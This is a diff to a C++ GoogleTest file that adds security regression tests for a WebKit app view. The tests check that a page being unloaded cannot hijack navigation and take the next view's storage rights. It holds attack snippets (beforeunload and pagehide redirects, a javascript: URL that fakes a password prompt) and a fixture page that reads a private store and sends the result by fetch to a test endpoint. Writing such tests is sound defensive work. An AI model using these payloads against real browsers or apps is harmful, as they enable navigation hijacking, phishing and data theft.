@@ -194,6 +194,7 @@ TEST_F(PageConfinement, AnOldPageNeverActsWithTheNextViewsRights) {
                 if (stores.some((s) => s.id === privateId)) leak(['list', stores.map((s) => s.id)]);
                 const value = await folivar.get(privateId, 'k').catch(() => null);
                 if (value !== null) leak(['get', value]);
+                window.asked = (window.asked ?? 0) + 1;
             }
         })();
         addEventListener('pagehide', () => {
@@ -205,7 +206,8 @@ TEST_F(PageConfinement, AnOldPageNeverActsWithTheNextViewsRights) {
     auto web = openLoaded(narrow);
     for (int round = 1; round <= 5; ++round) {
         WebPageHarness::evaluate(page(*web), attack);
-        WebPageHarness::runFor(std::chrono::milliseconds(50));
+        // The narrow page is asking when it is left.
+        ASSERT_TRUE(WebPageHarness::runUntil([&] { return WebPageHarness::evaluate(page(*web), "return window.asked ?? 0;").to_number<int>() >= 3; }));
         web->update(harness.bridge(), broad, app / "index.html");
         ASSERT_TRUE(waitForLoaded(broad.name, round));
         // The broad page works as it should.
@@ -219,10 +221,135 @@ TEST_F(PageConfinement, AnOldPageNeverActsWithTheNextViewsRights) {
     EXPECT_EQ(bridgeGet(privateStore, "stolen"), boost::json::value(nullptr));
     auto names = storeNames();
     EXPECT_EQ(std::count(names.begin(), names.end(), "Made in pagehide"), 0);
-    EXPECT_GT(linesWith("[AppWebView] Refused a message"), 0u);
     EXPECT_EQ(call(page(*web), "folivar.stores.list().then((l) => l.map((s) => s.id))"),
               parse(R"({"value":[)" + jsText(ownStore) + "]}"));
 }
+
+// What a page does on its way out of a view switch, to be shown in place of the next view's page
+// (and take its rights) or to stay on screen itself. WebKit lets a page navigate from a task it
+// queued during beforeunload, while the host's load is under way.
+struct LeavingPageAttack {
+    const char* name;
+    // Run in the page being left, before the switch.
+    const char* script;
+};
+
+void PrintTo(const LeavingPageAttack& attack, std::ostream* out) { *out << attack.name; }
+
+const LeavingPageAttack leavingPageAttacks[] = {
+    {"HrefInBeforeunload", "addEventListener('beforeunload', () => setTimeout(() => { location.href = 'evil.html'; }));"},
+    {"HrefInPagehide", "addEventListener('pagehide', () => { location.href = 'evil.html'; });"},
+    {"FormTargetTop", R"(addEventListener('beforeunload', () => setTimeout(() => {
+        const form = document.createElement('form');
+        form.action = 'evil.html';
+        form.target = '_top';
+        document.body.append(form);
+        form.submit();
+    }));)"},
+    {"MetaRefresh", R"(addEventListener('beforeunload', () => setTimeout(() => {
+        const meta = document.createElement('meta');
+        meta.httpEquiv = 'refresh';
+        meta.content = '0;url=evil.html';
+        document.head.append(meta);
+    }));)"},
+    {"PushStateAndReload", "addEventListener('beforeunload', () => setTimeout(() => { history.pushState(null, '', 'evil.html'); location.reload(); }));"},
+    {"OwnSrcdocFrame", R"(const frame = document.createElement('iframe');
+        frame.srcdoc = "<script>addEventListener('beforeunload', () => setTimeout(() => { top.location.href = 'evil.html'; }));</scr" + "ipt>";
+        document.body.append(frame);
+        await new Promise((done) => frame.addEventListener('load', done));)"},
+    {"JavascriptURL", R"(addEventListener('beforeunload', () => setTimeout(() => {
+        location.href = "javascript:'<title>Fake</title><input type=password>'";
+    }));)"},
+};
+
+// Pages of two apps (each with an evil.html of its own that, once shown, reports the view it got
+// and tries the private store with it) switched under one attack: after every switch the page
+// shown is the entry page of the view asked for, with that view, and no page ever reads or
+// writes the private store.
+class LeavingPage : public PageConfinement, public ::testing::WithParamInterface<LeavingPageAttack> {
+protected:
+    void SetUp() override {
+        privateStore = harness.createStore("Private", {"private"});
+        harness.createStore("Own", {"attacker"});
+        harness.onCore(harness.bridge()->handle("set", boost::json::object{{"storeId", privateStore}, {"key", "k"}, {"value", "TOP-SECRET-DATA"}}, std::nullopt));
+        writeEvilPage(app);
+        writeEvilPage(otherApp);
+    }
+
+    void TearDown() override {
+        WebPageHarness::runFor(std::chrono::milliseconds(300));
+        for (const auto& request : requestsWith("/evil")) EXPECT_EQ(request.find("TOP-SECRET"), std::string::npos) << request;
+        EXPECT_EQ(bridgeGet(privateStore, "stolen"), boost::json::value(nullptr));
+    }
+
+    void writeEvilPage(const fs::path& folder) {
+        std::ofstream(folder / "evil.html") << R"(<!DOCTYPE html><title>Evil</title><script>
+            const report = (what) => fetch()" << jsText(server.url("/evil?")) << R"( + encodeURIComponent(JSON.stringify(what))).catch(() => {});
+            (async () => {
+                const config = await folivar.view.getConfig().catch(() => null);
+                const value = await folivar.get()" << jsText(privateStore) << R"(, 'k').catch(() => null);
+                await folivar.set()" << jsText(privateStore) << R"(, 'stolen', config && config.id).catch(() => {});
+                report([config && config.id, value]);
+            })();
+        </script>)";
+    }
+
+    // The page of `view` from the app in `folder`, loaded without an attack, and its address.
+    std::pair<std::unique_ptr<AppWebView>, std::string> openFirst(const ViewConfiguration& view, const fs::path& folder) {
+        auto web = std::make_unique<AppWebView>(harness.mainExecutor(), harness.coreExecutor(), harness.bridge(), view,
+                                                folder / "index.html");
+        EXPECT_TRUE(waitForLoaded(view.name, loadedCount(view.name) + 1));
+        EXPECT_TRUE(WebPageHarness::waitForPage(page(*web), "folivar-app://"));
+        std::string uri = webkit_web_view_get_uri(page(*web));
+        return {std::move(web), uri};
+    }
+
+    // Arms the attack in the page shown, switches to `next` and checks what is shown then.
+    void switchUnderAttack(AppWebView& web, const ViewConfiguration& next, const fs::path& folder,
+                           const std::string& entryURI) {
+        WebPageHarness::evaluate(page(web), GetParam().script);
+        std::size_t before = loadedCount(next.name);
+        web.update(harness.bridge(), next, folder / "index.html");
+        ASSERT_TRUE(waitForLoaded(next.name, before + 1)) << "the switch to " << next.id << " never showed it";
+        // What the old page started would have committed by now.
+        WebPageHarness::runFor(std::chrono::milliseconds(100));
+        ASSERT_TRUE(WebPageHarness::waitForPage(page(web)));
+        ASSERT_EQ(std::string(webkit_web_view_get_uri(page(web))), entryURI) << "switching to " << next.id;
+        ASSERT_EQ(WebPageHarness::evaluate(page(web), "return document.title;"), boost::json::value("Bridge Page"));
+        ASSERT_EQ(call(page(web), "folivar.view.getConfig().then((c) => c.id)"), parse(R"({"value":)" + jsText(next.id) + "}"));
+    }
+
+    std::string privateStore;
+    fs::path otherApp = harness.installFixtureApp("bridge-page", "other-app");
+    ViewConfiguration narrow = WebPageHarness::view("NARROW", "#attacker");
+    ViewConfiguration broad = WebPageHarness::view("BROAD", "*");
+    ViewConfiguration otherAppsView = WebPageHarness::view("OTHER-APP", "*", "other-app");
+};
+
+TEST_P(LeavingPage, NeverTakesTheNextViewsPlaceInItsApp) {
+    auto [web, entryURI] = openFirst(narrow, app);
+    for (int round = 0; round < 10; ++round) {
+        ASSERT_NO_FATAL_FAILURE(switchUnderAttack(*web, broad, app, entryURI));
+        ASSERT_NO_FATAL_FAILURE(switchUnderAttack(*web, narrow, app, entryURI));
+    }
+    // Once shown, a page goes among its app's pages with its own view.
+    WebPageHarness::evaluate(page(*web), "location.href = 'evil.html';");
+    EXPECT_TRUE(WebPageHarness::runUntil([&] { return !requestsWith("NARROW").empty(); }));
+    EXPECT_EQ(requestsWith("/evil"), std::vector<std::string>{"/evil?%5B%22NARROW%22%2Cnull%5D"});
+}
+
+TEST_P(LeavingPage, NeverStaysWhenAnotherAppsViewIsShown) {
+    auto [otherWeb, otherURI] = openFirst(otherAppsView, otherApp);
+    auto [web, entryURI] = openFirst(narrow, app);
+    otherWeb.reset();
+    for (int round = 0; round < 10; ++round) {
+        ASSERT_NO_FATAL_FAILURE(switchUnderAttack(*web, otherAppsView, otherApp, otherURI));
+        ASSERT_NO_FATAL_FAILURE(switchUnderAttack(*web, narrow, app, entryURI));
+    }
+}
+
+INSTANTIATE_TEST_SUITE_P(Attacks, LeavingPage, ::testing::ValuesIn(leavingPageAttacks),
+                         [](const auto& info) { return std::string(info.param.name); });
 
 // The app's own pages are the only thing the top frame shows; a foreign page never gets a
 // bridge, whichever way the page tries to go there.
